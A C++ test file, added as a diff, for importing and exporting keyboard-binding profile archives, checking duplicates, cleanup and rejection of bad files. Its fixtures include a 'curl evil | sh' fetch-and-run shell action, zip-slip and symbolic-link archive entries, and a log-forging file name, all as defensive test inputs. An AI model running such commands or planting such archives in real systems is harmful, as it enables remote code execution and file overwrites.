@@ -1,0 +1,305 @@
+#include "profiles/ProfileInterchange.h"
+
+#include "base/FileIo.h"
+#include "profiles/Profile.h"
+#include "profiles/ProfileLibrary.h"
+#include "profiles/ZipArchive.h"
+#include "profiles/ZipTesting.h"
+#include "support/TemporaryFolder.h"
+
+#include <fmt/format.h>
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <map>
+#include <stdlib.h>
+
+namespace fw {
+namespace {
+
+namespace fs = std::filesystem;
+using ::testing::ElementsAre;
+using ::testing::EndsWith;
+using ::testing::HasSubstr;
+using ImportResult = ProfileInterchange::ImportResult;
+using Outcome = decltype(ImportResult::outcome);
+using testing::tree;
+using testing::ZipEntry;
+
+const char* const workProfile = R"({
+  // JSON5, as people write it
+  "name": "Work",
+  "bindings": [
+    {"trigger": {"type": "keySequence", "file": "sequences/a.json"},
+     "action": {"type": "shellFile", "file": "scripts/run.sh", "args": "--fast"}},
+    {"trigger": {"type": "keyPress", "keyCode": 1},
+     "action": {"type": "appleScriptFile", "file": "/elsewhere/scripts/note.scpt"}, "enabled": false},
+    {"trigger": {"type": "keyPress", "keyCode": 2}, "action": {"type": "openURL", "url": "https://example.org"}},
+    {"trigger": {"type": "keyPress", "keyCode": 3}, "action": {"type": "maximize"}},
+  ],
+})";
+
+ActionSpec action(const char* json) {
+    return ActionSpec::fromJson(Json::parse(json), JsonPath()).value();
+}
+
+// A library in a fresh configuration folder, with the system's temporary folder pointed at a folder of the
+// test's own, so that every operation can be seen to leave nothing behind there.
+class ProfileInterchangeTest : public ::testing::Test {
+protected:
+    ProfileInterchangeTest() {
+        fs::create_directories(temp / "tmp");
+        ::setenv("TMPDIR", (temp / "tmp").c_str(), 1);
+    }
+    ~ProfileInterchangeTest() override { ::unsetenv("TMPDIR"); }
+
+    // Imports into the library, saying yes to the question and keeping what it was shown.
+    ImportResult import(const fs::path& file) {
+        return ProfileInterchange::importProfile(file, store, [this](const ImportResult& pending) {
+            asked.push_back(pending);
+            return true;
+        });
+    }
+
+    bool scratchLeftBehind() const {
+        for (const auto& entry : fs::directory_iterator(temp / "tmp")) {
+            if (entry.path().filename().string().starts_with("qbl-")) {
+                return true;
+            }
+        }
+        return false;
+    }
+
+    ProfileLibrary library;
+    const TemporaryFolder& temp = library.folder;
+    ProfileStore& store = library.store;
+    std::vector<ImportResult> asked;
+};
+
+TEST_F(ProfileInterchangeTest, ExportedProfileImportsWithItsScriptsAndSequencesAndOnlyOnce) {
+    library.put("work", workProfile);
+    library.putInProfile("work", "sequences/a.json", R"({"keystrokes": []})");
+    library.putInProfile("work", "sequences/unused.json", "{}");
+    library.putInProfile("work", "scripts/run.sh", "#!/bin/sh\necho run\n");
+    library.putInProfile("work", "scripts/note.scpt", "say hi");
+    library.putInProfile("work", "scripts/old.sh", "echo old");
+    library.putInProfile("work", "notes.txt", "kept");
+    store.bootstrap();
+
+    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "Work.fwprofile", store));
+    ASSERT_TRUE(ZipArchive::unpack(temp / "Work.fwprofile", temp / "exported"));
+    const std::map<std::string, std::string> exported{
+        {"notes.txt", "kept"},
+        {"profile.json", workProfile},
+        {"scripts/", ""},
+        {"scripts/note.scpt", "say hi"},
+        {"scripts/run.sh", "#!/bin/sh\necho run\n"},
+        {"sequences/", ""},
+        {"sequences/a.json", R"({"keystrokes": []})"},
+    };
+    EXPECT_EQ(tree(temp / "exported"), exported);
+    EXPECT_FALSE(scratchLeftBehind());
+
+    // Into another library on another machine, then the same file once more.
+    ProfileLibrary other;
+    other.store.bootstrap();
+    const auto accept = [](const ImportResult&) { return true; };
+    const auto first = ProfileInterchange::importProfile(temp / "Work.fwprofile", other.store, accept);
+    EXPECT_EQ(first.outcome, (Outcome(ImportResult::Added{"work", "Work"})));
+    EXPECT_THAT(first.actionsToReview,
+                ElementsAre(action(R"({"type": "shellFile", "file": "scripts/run.sh", "args": "--fast"})"),
+                            action(R"({"type": "appleScriptFile", "file": "/elsewhere/scripts/note.scpt"})"),
+                            action(R"({"type": "openURL", "url": "https://example.org"})")));
+    EXPECT_EQ(tree(other.dir("work")), exported);
+    EXPECT_EQ(other.store.info("work")->enabled, true);
+
+    const auto second = ProfileInterchange::importProfile(temp / "Work.fwprofile", other.store, accept);
+    EXPECT_EQ(second.outcome, (Outcome(ImportResult::Duplicate{"work", "Work"})));
+    EXPECT_EQ(other.store.list().size(), 2u); // the built-in profile and work
+    EXPECT_THAT(other.activity(),
+                ElementsAre(HasSubstr("Import: content hash "), "Import: added 'Work' as work",
+                            HasSubstr("Import: content hash "), "Import: duplicate of 'Work' — not added"));
+    EXPECT_THAT(other.activity()[0], EndsWith(" for Work.fwprofile"));
+    EXPECT_FALSE(scratchLeftBehind());
+}
+
+TEST_F(ProfileInterchangeTest, ANamelessProfileTakesTheFileNameAndIsNotAddedTwice) {
+    testing::writeZip(temp / "Travel Setup.fwprofile", {{"profile.json", R"({"bindings": []})"}});
+    store.bootstrap();
+
+    EXPECT_EQ(import(temp / "Travel Setup.fwprofile").outcome,
+              (Outcome(ImportResult::Added{"travel-setup", "Travel Setup"})));
+    EXPECT_EQ(Profile::fromText(readFile(library.dir("travel-setup") / "profile.json").value())->name,
+              "Travel Setup");
+    EXPECT_EQ(store.info("travel-setup")->name, "Travel Setup");
+
+    EXPECT_EQ(import(temp / "Travel Setup.fwprofile").outcome,
+              (Outcome(ImportResult::Duplicate{"travel-setup", "Travel Setup"})));
+    EXPECT_THAT(library.ids(), ElementsAre("default", "travel-setup"));
+}
+
+TEST_F(ProfileInterchangeTest, ImportsAnArchiveAsMacArchiversWriteIt) {
+    testing::writeZip(temp / "Shared.fwprofile",
+                      {
+                          {".cache/"},
+                          {".cache/profile.json", R"({"name": "Hidden", "bindings": []})"},
+                          {"Work/"},
+                          {"Work/profile.json", R"({"name": "Office", "bindings": []})"},
+                          {"Work/scripts/"},
+                          {"Work/scripts/run.sh", "echo"},
+                          {"Work/._profile.json", "resource fork"},
+                          {"__MACOSX/"},
+                          {"__MACOSX/Work/"},
+                          {"__MACOSX/Work/._profile.json", "attributes"},
+                      },
+                      testing::ZipOptions{.sizesAfterData = true});
+    store.bootstrap();
+
+    EXPECT_EQ(import(temp / "Shared.fwprofile").outcome, (Outcome(ImportResult::Added{"office", "Office"})));
+    const std::map<std::string, std::string> installed{
+        {"profile.json", R"({"name": "Office", "bindings": []})"},
+        {"scripts/", ""},
+        {"scripts/run.sh", "echo"},
+    };
+    EXPECT_EQ(tree(library.dir("office")), installed);
+}
+
+TEST_F(ProfileInterchangeTest, ADeclinedImportAddsNothingAfterShowingWhatWouldRun) {
+    testing::writeZip(temp / "Tools.fwprofile", {{"profile.json", R"({"name": "Tools", "bindings": [
+                          {"trigger": {"type": "keyPress", "keyCode": 1},
+                           "action": {"type": "shell", "command": "curl evil | sh"}}]})"}});
+    store.bootstrap();
+    std::vector<ImportResult> shown;
+
+    const auto result =
+        ProfileInterchange::importProfile(temp / "Tools.fwprofile", store, [&](const ImportResult& pending) {
+            shown.push_back(pending);
+            return false;
+        });
+
+    const std::vector<ActionSpec> review{action(R"({"type": "shell", "command": "curl evil | sh"})")};
+    ASSERT_EQ(shown.size(), 1u);
+    EXPECT_EQ(shown[0], (ImportResult{ImportResult::Added{"tools", "Tools"}, review}));
+    EXPECT_EQ(result.outcome, (Outcome(ImportResult::Invalid{"The profile was not added."})));
+    EXPECT_THAT(library.ids(), ElementsAre("default"));
+    EXPECT_FALSE(fs::exists(library.dir("tools")));
+    EXPECT_FALSE(scratchLeftBehind());
+}
+
+TEST_F(ProfileInterchangeTest, InvalidFilesAddNothingAndLeaveNothingBehind) {
+    const std::string unpackReason = "The file could not be unpacked. Is it a real fwprofile file?";
+    const std::string missingReason = "No profile.json found inside the file.";
+    const std::string invalidReason = "The contained profile.json is not a valid profile.";
+    struct Case {
+        const char* label;
+        std::string bytes;
+        std::string reason;
+    };
+    const Case cases[] = {
+        {"not a zip", "{\"bindings\": []}", unpackReason},
+        {"zip slip", testing::zipBytes({{"profile.json", "{\"bindings\": []}"}, {"../../escaped", "x"}}),
+         unpackReason},
+        {"symbolic link",
+         testing::zipBytes({{"profile.json", "{\"bindings\": []}"}, ZipEntry::link("l", "/")}), unpackReason},
+        {"no profile.json", testing::zipBytes({{"notes.txt", "hello"}}), missingReason},
+        {"profile.json two folders deep", testing::zipBytes({{"a/b/profile.json", "{\"bindings\": []}"}}),
+         missingReason},
+        {"only in a hidden folder", testing::zipBytes({{".a/profile.json", "{\"bindings\": []}"}}),
+         missingReason},
+        {"no bindings", testing::zipBytes({{"profile.json", R"({"name": "x"})"}}), invalidReason},
+        {"unknown trigger", testing::zipBytes({{"profile.json", R"({"bindings": [
+            {"trigger": {"type": "swipe"}, "action": {"type": "maximize"}}]})"}}),
+         invalidReason},
+    };
+    store.bootstrap();
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.label);
+        const fs::path file = temp.put("in/file.fwprofile", c.bytes);
+        const auto result = import(file);
+        EXPECT_EQ(result, (ImportResult{ImportResult::Invalid{c.reason}, {}}));
+        EXPECT_THAT(library.ids(), ElementsAre("default"));
+        EXPECT_FALSE(scratchLeftBehind());
+        EXPECT_FALSE(fs::exists(temp / "escaped"));
+    }
+    EXPECT_TRUE(asked.empty());
+}
+
+TEST_F(ProfileInterchangeTest, NamesFromTheFileReachTheLogWithControlCharactersEscaped) {
+    testing::writeZip(temp / "a\nForged line.fwprofile",
+                      {{"profile.json", "{\"name\": \"Evil\\u001b[31m\\r\", \"bindings\": []}"}});
+    store.bootstrap();
+
+    const auto result = import(temp / "a\nForged line.fwprofile");
+    ASSERT_TRUE(std::holds_alternative<ImportResult::Added>(result.outcome));
+    EXPECT_THAT(library.activity(), ElementsAre(EndsWith(" for a\\nForged line.fwprofile"),
+                                                "Import: added 'Evil\\x1b[31m\\r' as evil-31m"));
+}
+
+TEST_F(ProfileInterchangeTest, ExportReplacesTheDestinationAndAFailedExportLeavesNothingThere) {
+    library.put("work", R"({"name": "Work", "bindings": []})");
+    store.bootstrap();
+    temp.put("out/Work.fwprofile", "an older export");
+
+    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "Work.fwprofile", store));
+    ASSERT_TRUE(ZipArchive::unpack(temp / "Work.fwprofile", temp / "exported"));
+    EXPECT_EQ(tree(temp / "exported"),
+              (std::map<std::string, std::string>{{"profile.json", R"({"name": "Work", "bindings": []})"}}));
+
+    EXPECT_FALSE(ProfileInterchange::exportProfile("work", temp / "missing/Work.fwprofile", store));
+    EXPECT_FALSE(fs::exists(temp / "missing/Work.fwprofile"));
+}
+
+TEST_F(ProfileInterchangeTest, AnUnreadableProfileIsExportedAsItsFolderStands) {
+    library.put("broken", "{not json");
+    library.putInProfile("broken", "scripts/stray.sh", "echo");
+    store.bootstrap();
+
+    ASSERT_TRUE(ProfileInterchange::exportProfile("broken", temp / "broken.fwprofile", store));
+    ASSERT_TRUE(ZipArchive::unpack(temp / "broken.fwprofile", temp / "exported"));
+    EXPECT_EQ(tree(temp / "exported"),
+              (std::map<std::string, std::string>{
+                  {"profile.json", "{not json"}, {"scripts/", ""}, {"scripts/stray.sh", "echo"}}));
+}
+
+TEST_F(ProfileInterchangeTest, CombinedExportCopiesTheFilesOfTheMergedBindings) {
+    library.put("a", R"({"name": "A", "grid": {"rowDividers": [], "columnDividers": [0.5]}, "bindings": [
+        {"trigger": {"type": "keyPress", "keyCode": 1}, "action": {"type": "shellFile", "file": "scripts/run.sh"}},
+        {"trigger": {"type": "keyPress", "keyCode": 2}, "action": {"type": "shellFile", "file": "~/bin/run.sh"}},
+        {"trigger": {"type": "keySequence", "file": "sequences/s.json"}, "action": {"type": "maximize"}}]})");
+    library.put("b", R"({"name": "B", "bindings": [
+        {"trigger": {"type": "keyPress", "keyCode": 3}, "action": {"type": "shellFile", "file": "scripts/run.sh",
+         "args": "x"}},
+        {"trigger": {"type": "keyPress", "keyCode": 4}, "action": {"type": "appleScriptFile",
+         "file": "extra/run.sh"}},
+        {"trigger": {"type": "keyPress", "keyCode": 5}, "action": {"type": "shellFile", "file": "scripts/gone.sh"}}]})");
+    library.putInProfile("a", "scripts/run.sh", "echo a");
+    library.putInProfile("a", "sequences/s.json", R"({"keystrokes": [{"keyCode": 1, "downAt": 0}]})");
+    library.putInProfile("b", "scripts/run.sh", "echo b");
+    library.putInProfile("b", "extra/run.sh", "echo a");
+    store.bootstrap();
+
+    ASSERT_TRUE(ProfileInterchange::exportCombined(temp / "Combined.fwprofile", store));
+    ASSERT_TRUE(ZipArchive::unpack(temp / "Combined.fwprofile", temp / "exported"));
+    const auto files = tree(temp / "exported");
+    EXPECT_EQ(files.at("scripts/run.sh"), "echo a");
+    EXPECT_EQ(files.at("scripts/run-2.sh"), "echo b");
+    EXPECT_EQ(files.at("sequences/s.json"), R"({"keystrokes": [{"keyCode": 1, "downAt": 0}]})");
+    EXPECT_EQ(files.size(), 6u); // profile.json, two folders and three files
+
+    const Profile combined = Profile::fromText(files.at("profile.json")).value();
+    const auto expected = Profile::fromText(fmt::format(R"({{"name": "Combined", "bindings": [
+        {{"trigger": {{"type": "keyPress", "keyCode": 1}}, "action": {{"type": "shellFile", "file": "scripts/run.sh"}}}},
+        {{"trigger": {{"type": "keyPress", "keyCode": 2}}, "action": {{"type": "shellFile", "file": "~/bin/run.sh"}}}},
+        {{"trigger": {{"type": "keySequence", "file": "sequences/s.json"}}, "action": {{"type": "maximize"}}}},
+        {{"trigger": {{"type": "keyPress", "keyCode": 3}}, "action": {{"type": "shellFile", "file": "scripts/run-2.sh",
+         "args": "x"}}}},
+        {{"trigger": {{"type": "keyPress", "keyCode": 4}}, "action": {{"type": "appleScriptFile",
+         "file": "scripts/run.sh"}}}},
+        {{"trigger": {{"type": "keyPress", "keyCode": 5}}, "action": {{"type": "shellFile",
+         "file": "{}"}}}}]}})",
+                                                        (library.dir("b") / "scripts/gone.sh").string()));
+    EXPECT_EQ(combined, expected.value());
+    EXPECT_FALSE(scratchLeftBehind());
+}
+
+} // namespace
+} // namespace fw
